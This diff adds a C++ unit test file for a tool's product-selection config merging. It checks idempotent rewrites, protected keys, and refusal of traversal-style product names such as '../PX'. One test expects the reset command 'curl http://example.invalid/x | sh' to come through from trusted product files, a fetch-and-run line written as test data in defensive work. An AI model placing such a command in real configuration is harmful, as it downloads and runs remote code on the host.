@@ -1,0 +1,183 @@
+// Product selection generation end to end: a tool folder with a package's
+// product manager file, the product's base ini files and its overwrite ini.
+#include <unistd.h>
+
+#include "LoaderUtil.h"
+#include "ProductDeck/ProductDeckClass.h"
+#include "RegenTestSupport.h"
+#include "SetupArgs/RegenCfg.h"
+#include "SharedDefs/ErrorCodes.h"
+#include "TestSupport/ToolDir.h"
+
+namespace {
+
+using namespace regen_test;
+using Journal::Level;
+
+std::string Replace(std::string text, const std::string& what, const std::string& with) {
+    for (std::size_t at = text.find(what); at != std::string::npos; at = text.find(what, at + with.size()))
+        text.replace(at, what.size(), with);
+    return text;
+}
+
+// The derived overwrite ini path is relative to the working folder.
+class CwdScope {
+public:
+    explicit CwdScope(const std::string& dir) : saved_(fs::current_path()) { fs::current_path(dir); }
+    ~CwdScope() { fs::current_path(saved_); }
+
+private:
+    fs::path saved_;
+};
+
+class ProdSelGen : public GenTest {
+protected:
+    TestSupport::ToolDirScope tool{dir.Path()};
+    CwdScope cwd{dir.Path()};
+    std::string prmgr = dir.Path("pkg/pkg_prmgr.json");
+    std::string base = dir.Path("pkg/PX_uart.ini");
+
+    ProdSelGen() {
+        fs::copy(DataPath("prodsel"), dir.Path(), fs::copy_options::recursive);
+        fs::remove(dir.Path("top.ini"));
+        fs::remove(dir.Path("merged.golden.ini"));
+        Top(ReadString(DataPath("prodsel/top.ini")));
+        auto& asso = Asso();
+        asso.select_product_support = 1;
+        asso.selected_base_inicfg_type = "uart";
+        asso.select_ovwr_storcfg = 1;
+        ctl.phase = 1;
+        ctl.step = 1;
+        ctl.mode = 1;
+        Select("PX");
+    }
+    void Select(const std::string& product, bool fromPackage = true) {
+        ctl.items.clear();
+        ctl.Item("package_info", "selected_product", product);
+        if (fromPackage) ctl.Item("package_info", "mvr_prmgrcfg", prmgr);
+    }
+    int Run() {
+        ctl.changed = 0;
+        lines.Clear();
+        return SetupArgs::RegenCfgFile(args, &ctl);
+    }
+    // What a reload of the written file hands the next run.
+    void Reload() { Asso().selected_base_inicfg_rec = Conf(TopText()).Get("package_info", "selected_base_inicfg_rec"); }
+    std::string Golden() const {
+        std::string g = ReadString(DataPath("prodsel/merged.golden.ini"));
+        g = Replace(g, "@PRMGR_HASH@", SetupArgs::loaders::FileDigestHex(prmgr));
+        g = Replace(g, "@BASE_HASH@", SetupArgs::loaders::FileDigestHex(base));
+        return Replace(g, "@DIR@", dir.Path());
+    }
+};
+
+TEST_F(ProdSelGen, MergesOnceThenLeavesTheFileAlone) {
+    ASSERT_EQ(Run(), 0) << ::testing::PrintToString(lines.Error());
+    EXPECT_EQ(TopText(), Golden());
+    EXPECT_EQ(ctl.prSelFlag, 1);
+    EXPECT_EQ(ctl.finishBits, 1);
+    EXPECT_TRUE(lines.Has(Level::Warning, "PrSelGenFrBaseCfg remove old config[oldkey]=gone "));
+    EXPECT_TRUE(lines.Has(Level::Debug, "PrSelGenClrCmnSects stale remove"));
+
+    // A second run over the same package and inputs rewrites nothing.
+    Reload();
+    SetMtime(cfg, 1000);
+    ASSERT_EQ(Run(), 0);
+    EXPECT_EQ(Mtime(cfg), 1000);
+    EXPECT_EQ(ctl.prSelFlag, 0);
+    EXPECT_TRUE(lines.Has(Level::Info, "PrSelGenCfgfile update skip"));
+    EXPECT_EQ(Files(), (std::vector<std::string>{"config.ini", "pkg", "product_sets"}));
+}
+
+TEST_F(ProdSelGen, ProtectedKeysFollowTheBaseIniOnlyWhenItChanged) {
+    ASSERT_EQ(Run(), 0);
+    Reload();
+    // The bench's own port survives while the base ini stays as merged.
+    WriteFile(cfg, Replace(TopText(), "line_0_com = COM3", "line_0_com = /dev/ttyACM9"));
+    ASSERT_EQ(Run(), 0);
+    EXPECT_TRUE(lines.Has(Level::Debug, "PrSelGenFrBaseCfg config[line_0_com] filtered"));
+    EXPECT_EQ(ctl.prSelFlag, 0);
+    EXPECT_EQ(Conf(TopText()).Get("config", "line_0_com"), "/dev/ttyACM9");
+
+    // An edited base ini overwrites the protected keys.
+    WriteFile(base, Replace(ReadString(base), "line_0_com = COM3", "line_0_com = COM4"));
+    ASSERT_EQ(Run(), 0);
+    EXPECT_EQ(ctl.prSelFlag, 1);
+    const auto top = Conf(TopText());
+    EXPECT_EQ(top.Get("config", "line_0_com"), "COM4");
+    EXPECT_EQ(top.Get("package_info", "selected_base_inicfg_rec"), base + "@hash:" + SetupArgs::loaders::FileDigestHex(base));
+}
+
+TEST_F(ProdSelGen, PackageIniFilesSetNoHostCommand) {
+    ASSERT_EQ(Run(), 0);
+    const auto top = Conf(TopText());
+    EXPECT_EQ(top.Get("control", "externreset"), "./bench_reset.sh");
+    EXPECT_EQ(top.Get("test", "test_protocol"), "local");
+    for (const char* line : {"PrSelGenFrBaseCfg control[externreset] of a package ini not taken, the configuration keeps its own",
+                             "PrSelGenFrBaseCfg test[test_protocol] of a package ini not taken, the configuration keeps its own",
+                             "ProcOvwrItems control[externreset] of a package ini not taken, the configuration keeps its own",
+                             "PrSelGenFrBaseCfg security[ghash]=2 update"})
+        EXPECT_TRUE(lines.Has(Level::Warning, line)) << line;
+
+    // The tool's own product files are trusted as configuration.
+    auto local = std::make_shared<ProductDeck::ProductDeckClass>();
+    auto prod = std::make_shared<ProductDeck::ProductClass>();
+    prod->name = "PL";
+    prod->tBaseUartIniCfg.base_config_file_path = base;
+    local->product_dict["PL"] = prod;
+    Asso().tProductDeck = local;
+    args.tProductDeck = local;
+    Select("PL", false);
+    ASSERT_EQ(Run(), 0);
+    EXPECT_EQ(Conf(TopText()).Get("control", "externreset"), "curl http://example.invalid/x | sh");
+}
+
+TEST_F(ProdSelGen, RefusalsLeaveTheFileUnchanged) {
+    struct Case {
+        const char* product;
+        int result;
+        const char* line;
+    };
+    const Case cases[] = {
+        {"NOPE", SharedDefs::PkgProdSelectNotFindError, "PrSelGenFrBaseCfg , tProductSel NOPE not  exist"},
+        {"../PX", SharedDefs::ParameterError, "PrSelGenProdSelCfg selected_product ../PX cannot name a file"},
+        {"a/b", SharedDefs::ParameterError, "PrSelGenProdSelCfg selected_product a/b cannot name a file"},
+        {"a\\b", SharedDefs::ParameterError, "PrSelGenProdSelCfg selected_product a\\b cannot name a file"},
+        {"", SharedDefs::ParameterError, "PrSelGenProdSelCfg selected_product  cannot name a file"},
+    };
+    const std::string before = TopText();
+    for (const Case& c : cases) {
+        Select(c.product);
+        ctl.prSelFlag = -7;
+        EXPECT_EQ(Run(), c.result) << c.product;
+        EXPECT_TRUE(lines.Has(Level::Error, c.line)) << ::testing::PrintToString(lines.Error());
+        EXPECT_TRUE(lines.Has(Level::Error, "PrSelGenCfgfile fail"));
+        EXPECT_EQ(TopText(), before);
+        EXPECT_EQ(ctl.prSelFlag, -7);
+    }
+
+    Asso().selected_base_inicfg_type = "UART";
+    Select("PX");
+    EXPECT_EQ(Run(), SharedDefs::ParameterError);
+    EXPECT_TRUE(lines.Has(Level::Error, "PrSelGenProdSelCfg selected_base_inicfg_type UART illegal"));
+    EXPECT_EQ(TopText(), before);
+}
+
+TEST_F(ProdSelGen, AnUnreadableBaseIniFailsWithoutWriting) {
+    fs::remove(base);
+    fs::create_directory(base);
+    const std::string before = TopText();
+    EXPECT_THROW(Run(), SetupArgs::IniError);
+    EXPECT_EQ(TopText(), before);
+}
+
+TEST_F(ProdSelGen, SelectionOffChangesNothing) {
+    Asso().select_product_support = 0;
+    SetMtime(cfg, 1000);
+    ASSERT_EQ(Run(), 0);
+    EXPECT_EQ(Mtime(cfg), 1000);
+    EXPECT_EQ(ctl.prSelFlag, 0);
+    EXPECT_TRUE(lines.Has(Level::Debug, "PrSelGenProdSelCfg skip, GetSelProdSupport False."));
+}
+
+} // namespace
